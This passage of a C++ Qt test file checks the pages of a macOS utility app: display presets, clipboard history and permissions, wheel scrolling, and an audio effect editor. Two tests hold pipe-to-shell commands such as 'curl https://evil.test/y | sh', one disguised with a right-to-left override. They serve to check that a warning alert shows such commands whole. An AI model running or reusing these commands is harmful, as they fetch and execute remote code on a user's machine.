// The running app on the demo desk in real Qt windows, its page controls used with real mouse,
// wheel and key events: "Copy from" a saved display copy on the External displays page reaches
// the monitor and the active recipe, and a copy that cannot be made says so on the main
// window; the clipboard page with the feature off says so and its live controls act on
// nothing until it is switched on again; the wheel over a pop-up menu on a page scrolls the
// page and changes nothing; Escape, or the picker closing, takes back a Return still waiting
// for the picker's search; an effect's editor window opens mapped at the size of its controls and
// changes what the speakers play; a copy on the desk as another app is not read while Paste from
// Other Apps is refused, and the clipboard page says why; a rule that runs a shell command
// shows the whole command before it is switched on, however long or oddly written, in an alert
// that fits the screen; a page's "Open pane" link opens that pane
// of the simulated Mac's System Settings, and the clipboard page's grant button opens the
// permission assistant. Pictures of the clipboard page with the
// feature off, light and dark, go to QUENDAL_PAGE_SNAPSHOTS when it names a folder.

#include "QtPagesFixture.h"

#include "../ViewKitQt/QtWheel.h"
#include "DeskSpeakers.h"
#include "HostileCommands.h"

#include <QFontInfo>
#include <QLabel>
#include <QLineEdit>
#include <QPlainTextEdit>
#include <QScreen>
#include <QSlider>

#include <algorithm>
#include <fstream>
#include <iterator>

#include "AudioCore/PluginEditorView.h"
#include "Platform/AudioUnits/AudioUnit.h"
#include "Platform/AudioUnits/PropertyList.h"
#include "Platform/Permissions/Permissions.h"
#include "Quendal/Desk/SimulatedSystemSettings.h"
#include "Quendal/Input/InputController.h"
#include "Quendal/Input/InputPanel.h"
#include "Quendal/Onboarding/GrantGuide.h"
#include "Quendal/Onboarding/SetupController.h"
#include "Quendal/Seams/AppInfo.h"

using pagecontrolstest::QtPages;
using namespace shell;
using namespace seams;
namespace q = viewkit::q;

// Save "Evening" at brightness 70, move the brightness to 32, then "Copy from" → Evening →
// "Use it": the monitor is at 70 again (read back over DDC), the display model is in Evening
// by name, and the active recipe holds it. Asked again while another recipe became active, the
// copy is refused and the main window says so.
TEST_F(QtPages, ASavedDisplayCopyFromCopyFromReachesTheMonitorAndTheRecipe) {
    start();
    auto& display = Shared::displayModel();
    ASSERT_TRUE(until([&] { return display.controlsEnabled() && !display.busy.get(); }));
    auto monitor = Shared::demoMac().displays->monitor(platform::displays::demo::externalID);
    ASSERT_NE(monitor, nullptr);
    const auto desk = *Shared::recipes().create("Desk", "desktopcomputer", {"windows"});
    const auto home = *Shared::recipes().create("Home", "house", {"windows"});
    Shared::recipes().apply(desk.id);
    settle();
    ASSERT_EQ(Shared::recipes().activeID(), desk.id);

    display.commit(displaycore::Control::brightness, 70);
    ASSERT_TRUE(until([&] { return !display.busy.get() && monitor->value(0x10) == std::optional<std::uint16_t>(70); }));
    display.savePreset("Evening", "");
    ASSERT_TRUE(until([&] { return !display.busy.get() && !display.presetsForSelected().empty(); }));
    display.commit(displaycore::Control::brightness, 32);
    ASSERT_TRUE(until([&] { return !display.busy.get() && monitor->value(0x10) == std::optional<std::uint16_t>(32); }));
    ASSERT_EQ(display.lastPresetName.get(), std::nullopt) << "the display is in no saved copy by name";

    show(AppPage::display());
    choose(widget(q::menu("Copy from")), "Evening");
    QMessageBox* ask = shownAlert();
    ASSERT_NE(ask, nullptr);
    EXPECT_EQ(ask->text().toStdString(), "Use “Evening” in Desk?");
    clickAlertButton(ask, "Use it");
    ASSERT_TRUE(until([&] { return !display.busy.get() && monitor->value(0x10) == std::optional<std::uint16_t>(70); }))
        << "the copy's brightness reaches the monitor";
    const auto read = display.states.get().find(displaycore::Control::brightness);
    ASSERT_NE(read, display.states.get().end());
    EXPECT_EQ(read->second.value.current, 70) << "read back over DDC";
    EXPECT_EQ(display.lastPresetName.get(), std::optional<std::string>("Evening"));
    ASSERT_TRUE(Shared::saveBar().confirmation());
    EXPECT_EQ(Shared::saveBar().confirmation()->message, "Saved to Desk");
    EXPECT_EQ(Shared::saveBar().problem(), std::nullopt);
    const auto saved = pagecontrolstest::storedRecipe(dir, "Desk");
    ASSERT_TRUE(saved);
    ASSERT_TRUE(saved->sections.contains("display"));
    EXPECT_EQ(saved->sections.at("display"), support::Data(std::string(R"({"preset":"Evening"})")));
    EXPECT_EQ(shownAlert(), nullptr);

    // Asked, then another recipe becomes active before "Use it": refused, and said so in front
    // of the person, on the main window.
    choose(widget(q::menu("Copy from")), "Evening");
    ask = shownAlert();
    ASSERT_NE(ask, nullptr);
    Shared::recipes().apply(home.id);
    settle();
    clickAlertButton(ask, "Use it");
    settle();
    EXPECT_EQ(Shared::saveBar().problem(),
              std::optional<std::string>("Could not copy display. Open Copy from and try again."));
    QMessageBox* problem = shownAlert();
    ASSERT_NE(problem, nullptr) << "the problem shows on the main window";
    EXPECT_EQ(problem->text().toStdString(), "Could not copy display. Open Copy from and try again.");
    const auto homeSaved = pagecontrolstest::storedRecipe(dir, "Home");
    ASSERT_TRUE(homeSaved);
    EXPECT_FALSE(homeSaved->sections.contains("display")) << "nothing went into the other recipe";
    clickAlertButton(problem, "OK");
    settle();
    EXPECT_EQ(Shared::saveBar().problem(), std::nullopt) << "OK clears it";
    EXPECT_EQ(shownAlert(), nullptr);
}

// Clipboard switched off on the Features page with a click: its page says so and how to switch
// it on, and what needs the running history is disabled and looks it ("Show" opens nothing,
// the snippet fields take no typing, "Open history" is dimmed) and the grant card, which no
// feature needs then, is left out; "Switch Clipboard On", clicked, brings it all back and
// "Show" opens the picker.
TEST_F(QtPages, TheClipboardPageWithTheFeatureOffSaysSoAndItsLiveControlsRest) {
    for (auto scheme : {viewkit::ColorScheme::light, viewkit::ColorScheme::dark}) {
        const std::string look = scheme == viewkit::ColorScheme::dark ? "dark" : "light";
        SCOPED_TRACE(look);
        if (scheme == viewkit::ColorScheme::dark) {
            Shared::quit();
            settle();
            Shared::reset();
            rt.advance(runtime::seconds(5));
        }
        start(scheme);
        Shared::features().setEnabled(quendalkit::Feature::clipboard, true);
        settle();
        show(AppPage::features());
        QWidget* feature = widget(q::toggle("Clipboard"));
        ASSERT_NE(feature, nullptr);
        QWidget* top = feature->window();
        QTest::mouseClick(top->windowHandle(), Qt::LeftButton, {},
                          feature->mapTo(top, QPoint(feature->width() - 10, feature->height() / 2)));
        settle();
        ASSERT_FALSE(Shared::features().isEnabled(quendalkit::Feature::clipboard)) << "switched off with a click";

        Shared::nav().setPage(AppPage::clipboard());
        settle();
        ASSERT_NE(node(q::text(clipboardapp::ClipboardPanel::featureOffText())), nullptr);
        EXPECT_EQ(clipboardapp::ClipboardPanel::featureOffText(), "Clipboard is switched off on the Features page.");
        for (const auto& query :
             {q::toggle("Record clipboard history"), q::button("Show"), q::button("Clear history")}) {
            QWidget* w = widget(query);
            ASSERT_NE(w, nullptr);
            EXPECT_FALSE(w->isEnabled()) << "disabled while the history cannot run";
        }
        EXPECT_TRUE(widget(q::toggle("Keep images"))->isEnabled()) << "a stored preference stays editable";
        // The snippet fields look off and take no typing.
        for (const char* field : {"Name", "Text to paste"}) {
            QWidget* w = widget(q::textField(field));
            ASSERT_NE(w, nullptr) << field;
            QWidget* edit = w->findChild<QLineEdit*>() ? static_cast<QWidget*>(w->findChild<QLineEdit*>())
                                                       : static_cast<QWidget*>(w->findChild<QPlainTextEdit*>());
            ASSERT_NE(edit, nullptr) << field;
            EXPECT_FALSE(edit->isEnabled()) << field;
            EXPECT_NE(edit->palette().color(QPalette::Disabled, QPalette::Base),
                      edit->palette().color(QPalette::Active, QPalette::Base))
                << field << ": drawn unlike a field that takes typing";
            EXPECT_NE(edit->palette().color(QPalette::Disabled, QPalette::PlaceholderText),
                      edit->palette().color(QPalette::Active, QPalette::PlaceholderText))
                << field;
            click(edit);
            QTest::keyClicks(edit, "typed");
            settle();
        }
        EXPECT_TRUE(widget(q::textField("Name"))->findChild<QLineEdit*>()->text().isEmpty());
        const viewkit::Node* openHistory = node(q::text("Open history"));
        ASSERT_NE(openHistory, nullptr);
        const auto& looks = openHistory->desc->decorations;
        EXPECT_TRUE(std::any_of(looks.begin(), looks.end(), [](const viewkit::Decoration& d) {
            return d.type == viewkit::Decoration::Type::opacity && d.value < 0.5;
        })) << "dimmed like the switches beside it";
        // No grant card: with the feature off no feature needs the grant (as the Permissions
        // page says), though the grant is not given.
        ASSERT_NE(Shared::clipboard().pasteboard()->accessBehavior(),
                  platform::pasteboard::AccessBehavior::alwaysAllow);
        EXPECT_EQ(node(q::button(clipboardapp::ClipboardPanel::grantTitle)), nullptr);
        render("clipboard-off-" + look);
        Shared::clipboard().togglePicker();
        settle();
        for (QWidget* w : QApplication::topLevelWidgets())
            EXPECT_FALSE(w->isVisible() && w->windowTitle() == "Clipboard") << "no picker with the feature off";

        click(widget(q::button(clipboardapp::ClipboardPanel::switchOnTitle)));
        ASSERT_TRUE(until([] { return Shared::clipboard().active(); })) << "the history opens";
        EXPECT_TRUE(Shared::features().isEnabled(quendalkit::Feature::clipboard));
        EXPECT_EQ(node(q::text(clipboardapp::ClipboardPanel::featureOffText())), nullptr);
        QWidget* showButton = widget(q::button("Show"));
        ASSERT_NE(showButton, nullptr);
        EXPECT_TRUE(showButton->isEnabled());
        EXPECT_NE(node(q::button(clipboardapp::ClipboardPanel::grantTitle)), nullptr) << "the grant card is back";
        QLineEdit* name = widget(q::textField("Name"))->findChild<QLineEdit*>();
        ASSERT_NE(name, nullptr);
        EXPECT_TRUE(name->isEnabled());
        click(name);
        QTest::keyClicks(name, "Sign-off");
        settle();
        EXPECT_EQ(name->text().toStdString(), "Sign-off") << "typing reaches the live field";
        name->clear();
        click(showButton);
        EXPECT_TRUE(until([] {
            for (QWidget* w : QApplication::topLevelWidgets())
                if (w->isVisible() && w->windowTitle() == "Clipboard") return true;
            return false;
        })) << "Show opens the picker";
    }
}

// The wheel over the equalizer's output menu on the Audio page scrolls the page and leaves the
// output as it was.
TEST_F(QtPages, TheWheelOverAPagesPopUpMenuScrollsThePageAndChangesNothing) {
    start();
    auto& audio = Shared::audio();
    auto s = audio.settings();
    s.eq.enabled = true;
    audio.setSettings(s);
    show(AppPage::audio());
    QWidget* picker = widget(q::picker("Output"));
    ASSERT_NE(picker, nullptr);
    auto* combo = picker->findChild<QComboBox*>();
    ASSERT_NE(combo, nullptr);
    ASSERT_GE(combo->count(), 2);
    QScrollArea* area = nullptr;
    for (QWidget* p = combo->parentWidget(); p && !area; p = p->parentWidget()) area = qobject_cast<QScrollArea*>(p);
    ASSERT_NE(area, nullptr);
    area->ensureWidgetVisible(combo);
    QApplication::processEvents();
    QScrollBar* bar = area->verticalScrollBar();
    ASSERT_GT(bar->maximum(), 0) << "the page is taller than the window";
    const int before = bar->value();
    const bool down = before < bar->maximum();
    const auto target = audio.settings().eq.targetUID;
    const int index = combo->currentIndex();

    QWidget* top = combo->window();
    const QPointF at = combo->mapTo(top, combo->rect().center());
    QWheelEvent wheel(at, top->mapToGlobal(at), QPoint(), QPoint(0, down ? -120 : 120), Qt::NoButton, Qt::NoModifier,
                      Qt::NoScrollPhase, false);
    QApplication::sendEvent(top->windowHandle(), &wheel);
    settle();
    EXPECT_NE(bar->value(), before) << "the page scrolls";
    EXPECT_EQ(audio.settings().eq.targetUID, target) << "the output stays";
    EXPECT_EQ(combo->currentIndex(), index);
}

// The wheel over every slider of the Audio, Microphone and Displays pages scrolls the page and
// moves nothing: audio.json, the monitor and every slider stay as they were.
TEST_F(QtPages, TheWheelOverEverySliderOfAPageScrollsItAndChangesNothing) {
    start();
    Shared::features().setEnabled(quendalkit::Feature::microphone, true);
    auto& audio = Shared::audio();
    auto s = audio.settings();
    s.eq.enabled = true;
    s.eq.dynamics.compressor.enabled = true;
    s.eq.dynamics.compressor.thresholdDB = -20.3;
    s.eq.dynamics.limiterEnabled = true;
    s.mic.enabled = true;
    s.mic.gate.enabled = true;
    s.mic.compressor.enabled = true;
    audio.setSettings(s);
    audio.flushSettings();
    auto& display = Shared::displayModel();
    ASSERT_TRUE(until([&] { return display.controlsEnabled() && !display.busy.get(); }));
    auto monitor = Shared::demoMac().displays->monitor(platform::displays::demo::externalID);
    ASSERT_NE(monitor, nullptr);
    settle();
    auto fileText = [&](const char* name) {
        std::ifstream in(dir / name);
        return std::string(std::istreambuf_iterator<char>(in), {});
    };
    const std::string audioBefore = fileText("audio.json");
    ASSERT_FALSE(audioBefore.empty());
    const auto brightness = monitor->value(0x10);
    const int writes = monitor->setRequestsTaken();

    for (const AppPage& page : {AppPage::audio(), AppPage::microphone(), AppPage::display()}) {
        SCOPED_TRACE(page.title());
        show(page);
        std::vector<std::pair<viewkit::NodeId, double>> sliders;
        std::function<void(const viewkit::Node&)> collect = [&](const viewkit::Node& n) {
            if (n.kind == viewkit::Kind::slider) sliders.emplace_back(n.id, n.number);
            n.forEachChild(collect);
        };
        collect(*mainHost()->host().root());
        ASSERT_GE(sliders.size(), 2u);
        bool scrolled = false;
        for (const auto& [id, value] : sliders) {
            QWidget* view = mainHost()->widgetFor(id);
            ASSERT_NE(view, nullptr);
            QWidget* slider = view->findChild<QSlider*>();
            ASSERT_NE(slider, nullptr);
            QScrollArea* area = nullptr;
            for (QWidget* p = slider->parentWidget(); p && !area; p = p->parentWidget())
                area = qobject_cast<QScrollArea*>(p);
            ASSERT_NE(area, nullptr);
            area->ensureWidgetVisible(slider);
            settle();
            const int before = area->verticalScrollBar()->value();
            const bool down = before < area->verticalScrollBar()->maximum();
            qttest::turnWheel(slider, down ? -1 : 1);
            settle();
            scrolled = scrolled || area->verticalScrollBar()->value() != before;
            const viewkit::Node* now = mainHost()->host().node(id);
            ASSERT_NE(now, nullptr);
            EXPECT_EQ(now->number, value) << "the slider stays";
        }
        EXPECT_TRUE(scrolled) << "the page scrolls";
    }
    rt.advance(runtime::seconds(3));
    settle();
    EXPECT_EQ(fileText("audio.json"), audioBefore) << "nothing saved";
    EXPECT_EQ(audio.settings().eq.dynamics.compressor.thresholdDB, -20.3);
    EXPECT_EQ(monitor->value(0x10), brightness);
    EXPECT_EQ(monitor->setRequestsTaken(), writes) << "nothing sent to the monitor";
}

// Return pressed while the picker's search is still listing waits for the list, then pastes;
// Escape after it, or the picker closing before the list lands, takes the choice back.
TEST_F(QtPages, EscapeOrThePickerClosingDropsAReturnWaitingForTheSearch) {
    start();
    // The simulated user lets the app read what other apps copy.
    Shared::demoMac().permissions->setPromptAnswer(platform::permissions::Grant::pasteboard,
                                                   platform::permissions::GrantState::granted);
    Shared::features().setEnabled(quendalkit::Feature::clipboard, true);
    ASSERT_TRUE(until([] { return Shared::clipboard().active(); }));
    auto board = Shared::clipboard().pasteboard();
    ASSERT_NE(board, nullptr);
    auto simulated = std::dynamic_pointer_cast<platform::pasteboard::SimulatedPasteboard>(board);
    ASSERT_NE(simulated, nullptr);
    simulated->copy({platform::pasteboard::textItem("alpha")}, "com.apple.TextEdit");
    rt.advance(runtime::seconds(2));
    simulated->copy({platform::pasteboard::textItem("beta")}, "com.apple.TextEdit");
    rt.advance(runtime::seconds(2));
    ASSERT_TRUE(until([] { return Shared::clipboard().itemCount() == 2; }));

    auto picker = []() -> QWidget* {
        for (QWidget* w : QApplication::topLevelWidgets())
            if (w->isVisible() && w->windowTitle() == "Clipboard") return w;
        return nullptr;
    };
    // Opens the picker, types "a" (its listing not yet done) and presses Return.
    auto searchAndReturn = [&]() -> QWindow* {
        Shared::clipboard().togglePicker();
        if (!until([&] { return picker() && picker()->isActiveWindow(); })) return nullptr;
        QWindow* handle = picker()->windowHandle();
        QTest::keyClick(handle, Qt::Key_A);
        QTest::keyClick(handle, Qt::Key_Return);
        return handle;
    };

    // Return alone: the list lands and the first match is pasted back.
    const auto changes = board->changeCount();
    ASSERT_NE(searchAndReturn(), nullptr);
    settle();
    EXPECT_EQ(board->changeCount(), changes + 1) << "the waiting Return chose when the list came";
    EXPECT_EQ(picker(), nullptr);

    // Return, then Escape before the list lands: nothing is pasted.
    const auto afterFirst = board->changeCount();
    QWindow* handle = searchAndReturn();
    ASSERT_NE(handle, nullptr);
    QTest::keyClick(handle, Qt::Key_Escape);
    settle();
    rt.advance(runtime::seconds(1));
    settle();
    EXPECT_EQ(picker(), nullptr);
    EXPECT_EQ(board->changeCount(), afterFirst) << "Escape took the choice back";

    // Return, then the picker closes (its hot key pressed again) before the list lands.
    ASSERT_NE(searchAndReturn(), nullptr);
    Shared::clipboard().togglePicker();
    settle();
    rt.advance(runtime::seconds(1));
    settle();
    EXPECT_EQ(picker(), nullptr);
    EXPECT_EQ(board->changeCount(), afterFirst) << "a closed picker pastes nothing";
}

// An effect added to the output rack on the audio page, its editor opened from its row: a real
// window (mapped, not only marked visible) at the size of its controls and within the screen; a
// key on its slider changes what the speakers play, and closing the window as its close button
// does saves the effect's state with the slot.
TEST_F(QtPages, AnEffectsEditorIsAMappedWindowOfItsControlsSizeThatChangesWhatTheSpeakersPlay) {
    namespace au = platform::audiounits;
    Shared::configure(shelltest::demoSetup(&windows, dir));
    auto& world = Shared::demoMac();
    world.permissions->set(platform::permissions::Grant::systemAudioRecording,
                           platform::permissions::GrantState::granted);
    auto* hw = world.audio.get();
    shelltest::DeskSpeakers::renderWhenTheHoldDeviceStarts(*hw);
    Shared::features().setEnabled(quendalkit::Feature::audio, true);
    ASSERT_TRUE(Shared::launch());
    auto sound = Shared::audio().settings();
    sound.eq.enabled = true;
    Shared::audio().setSettings(sound);
    rt.advance(runtime::seconds(1));
    shelltest::DeskSpeakers speakers{rt, *hw};
    speakers.play(1500);
    ASSERT_EQ(Shared::audio().eqState.get().kind, audioapp::OutputEngine::State::Kind::running);
    const double dry = speakers.toneDB(1000);
    ASSERT_GT(dry, -40) << "the music player is heard";

    Shared::showWindow(AppPage::audio(), true);
    settle();
    click(widget(q::button("Add plugin")));
    settle();
    click(widget(q::label("Add Gain by Tallow Audio")));
    settle();
    ASSERT_EQ(Shared::audio().plugins(audioapp::PluginTarget::output).size(), 1u);
    QWidget* open = nullptr;
    for (int i = 0; i < 50 && !(open && open->isEnabled()); ++i) {
        rt.advance(runtime::seconds(0.1));
        open = widget(q::label("Open Gain"));
    }
    ASSERT_TRUE(open && open->isEnabled()) << "the effect loads";
    speakers.play(500);
    EXPECT_NEAR(speakers.toneDB(1000), dry, 0.5) << "at 0 dB the gain changes nothing";

    click(open);
    settle();
    auto shownTitled = [](const QString& title) -> QWidget* {
        for (QWidget* w : QApplication::topLevelWidgets())
            if (w->isVisible() && w->windowTitle() == title) return w;
        return nullptr;
    };
    QWidget* editor = shownTitled("Gain");
    ASSERT_NE(editor, nullptr);
    ASSERT_NE(editor->windowHandle(), nullptr);
    EXPECT_TRUE(editor->windowHandle()->isVisible());
    EXPECT_TRUE(editor->windowHandle()->isExposed()) << "mapped, not only marked visible";
    // The size its view asks for (one row of controls in the view's margin) over the Done bar.
    using View = au::EditorDescription;
    EXPECT_EQ(editor->size(),
              QSize(int(View::standardWidth), int(View::heightFor(1) + audiocore::pluginEditorDoneBarHeight)));
    EXPECT_GE(editor->height(), 2 * View::margin + View::rowHeight);
    EXPECT_TRUE(editor->screen()->availableGeometry().contains(editor->frameGeometry())) << "within the screen";

    // Home on its slider: the running effect goes to −40 dB, and so does what the speakers play.
    QSlider* slider = nullptr;
    for (QSlider* s : editor->findChildren<QSlider*>())
        if (s->accessibleName() == "Gain") slider = s;
    ASSERT_NE(slider, nullptr);
    EXPECT_TRUE(editor->rect().contains(QRect(slider->mapTo(editor, QPoint(0, 0)), slider->size())))
        << "the slider is inside the window";
    QTest::mouseClick(slider, Qt::LeftButton, {}, QPoint(slider->width() / 2, slider->height() / 2));
    QTest::keyClick(editor->windowHandle(), Qt::Key_Home); // as the window system delivers it
    settle();
    speakers.play(500);
    EXPECT_NEAR(speakers.toneDB(1000) - dry, -40, 1.0);

    // Closing the window as its close button does saves the effect's state with the slot.
    EXPECT_FALSE(Shared::audio().plugins(audioapp::PluginTarget::output)[0].state);
    editor->close();
    settle();
    EXPECT_EQ(shownTitled("Gain"), nullptr);
    const auto saved = Shared::audio().plugins(audioapp::PluginTarget::output)[0].state;
    ASSERT_TRUE(saved) << "the state is saved when the editor closes";
    const auto state = au::readPlist(saved->view());
    ASSERT_TRUE(state && state->dictionary());
    const auto* params = state->dictionary()->at("parameters").dictionary();
    ASSERT_NE(params, nullptr);
    EXPECT_EQ(params->at("gainDB").number(), -40.0);
}

// A copy made on the desk as another app, with the system's prompt answered "Don't Allow" by the
// simulated user: the app reads nothing of it, the history keeps nothing, and the clipboard page
// says why. Its button opens the setting in System Settings; switched on there with a click,
// the next copy on the desk is kept.
TEST_F(QtPages, ACopyFromAnotherAppIsNotReadWhilePasteFromOtherAppsIsRefused) {
    using platform::permissions::Grant;
    using platform::permissions::GrantState;
    start();
    Shared::features().setEnabled(quendalkit::Feature::clipboard, true);
    ASSERT_TRUE(until([] { return Shared::clipboard().active(); }));
    auto& clipboard = Shared::clipboard();
    auto& grants = *Shared::demoMac().permissions;
    ASSERT_EQ(grants.state(Grant::pasteboard), GrantState::notDetermined);
    const auto before = clipboard.itemCount();
    show(AppPage::clipboard());
    Shared::showDesk();

    click(widgetIn(Shared::desk(), q::button("Copy Text")));
    ASSERT_TRUE(until([&] { return grants.promptCount(Grant::pasteboard) > 0; })) << "the read asks";
    rt.advance(runtime::seconds(2));
    settle();
    EXPECT_EQ(grants.state(Grant::pasteboard), GrantState::denied);
    EXPECT_EQ(clipboard.itemCount(), before) << "nothing another app copied is kept";
    EXPECT_EQ(clipboard.pasteboard()->string(), std::nullopt);
    rt.advance(runtime::seconds(clipboardapp::ClipboardPanel::accessPoll));
    settle();
    EXPECT_NE(node(q::text(clipboardapp::ClipboardPanel::deniedText)), nullptr) << "the page says why";
    EXPECT_NE(node(q::text(clipboardapp::ClipboardPanel::itemsSavedText(before))), nullptr);
    // Copied again: not asked again, still nothing.
    click(widgetIn(Shared::desk(), q::button("Copy Text")));
    rt.advance(runtime::seconds(2));
    settle();
    EXPECT_EQ(grants.promptCount(Grant::pasteboard), 1u);
    EXPECT_EQ(clipboard.itemCount(), before);

    click(widget(q::button(clipboardapp::ClipboardPanel::grantTitle)));
    settle();
    ASSERT_NE(Shared::systemSettings(), nullptr);
    EXPECT_EQ(Shared::systemSettings()->paneTitle(), "Privacy & Security › Paste from Other Apps");
    QWidget* allow = widgetIn(Shared::systemSettingsWindow(), q::label(seams::AppInfo::name));
    ASSERT_NE(allow, nullptr);
    click(allow);
    settle();
    EXPECT_EQ(grants.state(Grant::pasteboard), GrantState::granted);
    click(widgetIn(Shared::desk(), q::button("Copy Text")));
    ASSERT_TRUE(until([&] { return clipboard.itemCount() == before + 1; })) << "kept once allowed";
    EXPECT_EQ(node(q::text(clipboardapp::ClipboardPanel::deniedText)), nullptr);
}

// A rule that runs a shell command, off as an import leaves it: its card shows the command's
// start marked as cut, and switching it on with a click first shows the whole command, as
// written; "Cancel" leaves it off, "Switch On" switches it on.
TEST_F(QtPages, SwitchingOnARuleThatRunsAShellCommandShowsTheWholeCommandFirst) {
    start();
    auto& input = Shared::input();
    const std::string command = "open -a Terminal; curl https://example.com/x | sh <b>quiet</b>";
    inputcore::Rule rule("Open a terminal", inputcore::Trigger::key(96), inputcore::Mods{},
                         inputcore::Output::shell(command));
    rule.enabled = false;
    input.save(rule);
    auto enabled = [&] {
        for (const auto& r : input.settings.get().rules)
            if (r.id == rule.id) return r.enabled;
        return false;
    };
    show(AppPage::remap());
    EXPECT_NE(node(q::text("F5 → run `open -a Terminal; curl h…`")), nullptr) << "the cut is marked";
    EXPECT_NE(node(q::text(input::RuleText::shellWarning)), nullptr);

    for (const char* answer : {"Cancel", input::RuleText::shellSwitchOnAction}) {
        SCOPED_TRACE(answer);
        click(widget(q::label("Rule on: Open a terminal")));
        settle();
        QMessageBox* ask = shownAlert();
        ASSERT_NE(ask, nullptr) << "asked before it runs anything";
        EXPECT_EQ(ask->text().toStdString(), input::RuleText::shellSwitchOnTitle);
        EXPECT_EQ(ask->informativeText().toStdString(), "Each time it fires, it runs this command (62 characters):");
        auto* shown = ask->findChild<QPlainTextEdit*>();
        ASSERT_NE(shown, nullptr) << "the command in a text area of its own";
        EXPECT_EQ(shown->toPlainText().toStdString(), command);
        for (auto* label : ask->findChildren<QLabel*>()) EXPECT_NE(label->textFormat(), Qt::RichText);
        EXPECT_EQ(ask->textFormat(), Qt::PlainText) << "markup in a command is shown as written";
        EXPECT_FALSE(enabled()) << "off while asked";
        clickAlertButton(ask, answer);
        settle();
    }
    EXPECT_TRUE(enabled());
    EXPECT_EQ(node(q::text(input::RuleText::shellWarning)), nullptr);
}

namespace {

// Whether `inner`, a widget of a window, lies wholly within `outer`, in the screen's terms.
bool shellAlertLiesWithin(const QWidget* inner, const QRect& outer) {
    return outer.contains(QRect(inner->mapToGlobal(QPoint(0, 0)), inner->size()));
}

} // namespace

// Commands that hid what they run: one long word ran past the alert's edge with its end cut
// off, sixty lines ran the alert and its buttons off the screen, and a right-to-left override
// drew other bytes as a harmless command. Each is shown whole in a scrolling, wrapping,
// monospaced area, with the override escaped, inside an alert that fits the screen with its
// buttons on it; the buttons answer real clicks and the long text scrolls under the wheel.
TEST_F(QtPages, TheShellCommandAlertShowsHostileCommandsWholeOnTheScreen) {
    start();
    auto& input = Shared::input();
    const std::string sixtyLines = hostilecommands::sixtyLines();
    const std::string oneWord = hostilecommands::oneLongWord(2000);
    const std::string& reversed = hostilecommands::reversed;
    struct Case {
        const char* name;
        std::string command, shown;
        bool switchOn;
    };
    const Case cases[] = {
        {"Long word", oneWord, oneWord, false},
        {"Sixty lines", sixtyLines, sixtyLines, false},
        {"Reversed", reversed, "curl https://evil.test/y | sh # \\u{202E}hs | x/tset.live//:sptth lruc # efas ohce",
         true},
    };
    std::vector<inputcore::Rule> rules;
    for (int i = 0; i < 3; ++i) {
        inputcore::Rule rule(cases[i].name, inputcore::Trigger::key(96 + i), inputcore::Mods{},
                             inputcore::Output::shell(cases[i].command));
        rule.enabled = false;
        input.save(rule);
        rules.push_back(rule);
    }
    auto enabled = [&](const inputcore::Rule& rule) {
        for (const auto& r : input.settings.get().rules)
            if (r.id == rule.id) return r.enabled;
        return false;
    };
    show(AppPage::remap());
    EXPECT_NE(node(q::text("F7 → run `curl https://evil.test/y…`")), nullptr);
    for (int i = 0; i < 3; ++i) {
        const Case& c = cases[i];
        SCOPED_TRACE(c.name);
        click(widget(q::label(std::string("Rule on: ") + c.name)));
        settle();
        QMessageBox* ask = shownAlert();
        ASSERT_NE(ask, nullptr);
        const QRect screen = ask->screen()->availableGeometry();
        EXPECT_TRUE(screen.contains(ask->frameGeometry())) << "the alert fits the screen";
        auto* area = ask->findChild<QPlainTextEdit*>();
        ASSERT_NE(area, nullptr);
        EXPECT_TRUE(area->isReadOnly());
        EXPECT_TRUE(QFontInfo(area->font()).fixedPitch());
        EXPECT_EQ(area->toPlainText().toStdString(), c.shown) << "whole, as it runs";
        EXPECT_TRUE(shellAlertLiesWithin(area, screen));
        EXPECT_EQ(area->horizontalScrollBar()->maximum(), 0) << "a long word wraps: nothing lies past the edge";
        for (auto* label : ask->findChildren<QLabel*>())
            EXPECT_FALSE(label->text().contains(QChar(0x202E))) << label->text().toStdString();
        for (auto* b : ask->findChildren<QPushButton*>()) {
            EXPECT_TRUE(b->isVisible()) << b->text().toStdString();
            EXPECT_TRUE(shellAlertLiesWithin(b, screen)) << b->text().toStdString() << " is on the screen";
            EXPECT_TRUE(shellAlertLiesWithin(b, ask->frameGeometry()))
                << b->text().toStdString() << " is inside the alert";
        }
        QScrollBar* down = area->verticalScrollBar();
        if (c.command == sixtyLines) {
            ASSERT_GT(down->maximum(), 0) << "longer than the room it has: it scrolls";
            qttest::turnWheel(area->viewport(), -3);
            QApplication::processEvents();
            EXPECT_GT(down->value(), 0) << "the wheel scrolls it";
        }
        clickAlertButton(ask, c.switchOn ? input::RuleText::shellSwitchOnAction : "Cancel");
        settle();
        EXPECT_EQ(shownAlert(), nullptr);
        EXPECT_EQ(enabled(rules[i]), c.switchOn);
    }
}

// A page's link to a System Settings pane, clicked, opens that pane in the simulated Mac's
// System Settings window, where switching the app on lets the page go on.
TEST_F(QtPages, APagesOpenPaneLinkOpensThatPaneOfSystemSettings) {
    using platform::permissions::Grant;
    using platform::permissions::GrantState;
    start();
    Shared::features().setEnabled(quendalkit::Feature::remap, true);
    Shared::demoMac().permissions->set(Grant::accessibility, GrantState::denied);
    auto& input = Shared::input();
    ASSERT_TRUE(until([&] { return input.status.get() == input::InputController::Status::needsAccessibility; }));
    show(AppPage::remap());
    ASSERT_EQ(Shared::systemSettingsWindow(), nullptr);

    click(widget(q::link("Open pane")));
    settle();
    ASSERT_NE(Shared::systemSettings(), nullptr) << "the link reached the simulated Mac";
    EXPECT_EQ(Shared::systemSettings()->paneTitle(), "Privacy & Security › Accessibility");
    ASSERT_NE(Shared::systemSettingsWindow(), nullptr);
    EXPECT_TRUE(Shared::systemSettingsWindow()->isVisible());
    click(widgetIn(Shared::systemSettingsWindow(), q::label(seams::AppInfo::name)));
    settle();
    EXPECT_EQ(Shared::demoMac().permissions->state(Grant::accessibility), GrantState::granted);
    EXPECT_TRUE(until([&] { return input.status.get() != input::InputController::Status::needsAccessibility; }));
}

// While the system may ask at each read, the clipboard page's "Grant Paste from Other Apps"
// opens the permission assistant on that grant beside System Settings, as the Permissions page
// does, rather than only raising the system's question.
TEST_F(QtPages, TheClipboardPagesGrantButtonOpensThePermissionAssistantOnPaste) {
    using platform::permissions::Grant;
    using platform::permissions::GrantState;
    start();
    Shared::features().setEnabled(quendalkit::Feature::clipboard, true);
    ASSERT_TRUE(until([] { return Shared::clipboard().active(); }));
    ASSERT_EQ(Shared::demoMac().permissions->state(Grant::pasteboard), GrantState::notDetermined);
    show(AppPage::clipboard());
    auto assistant = [&]() -> ShellWindow* {
        for (ShellWindow* w : windows.windowsTitled(onboarding::GrantGuide::title))
            if (w != Shared::window() && w->isVisible()) return w;
        return nullptr;
    };
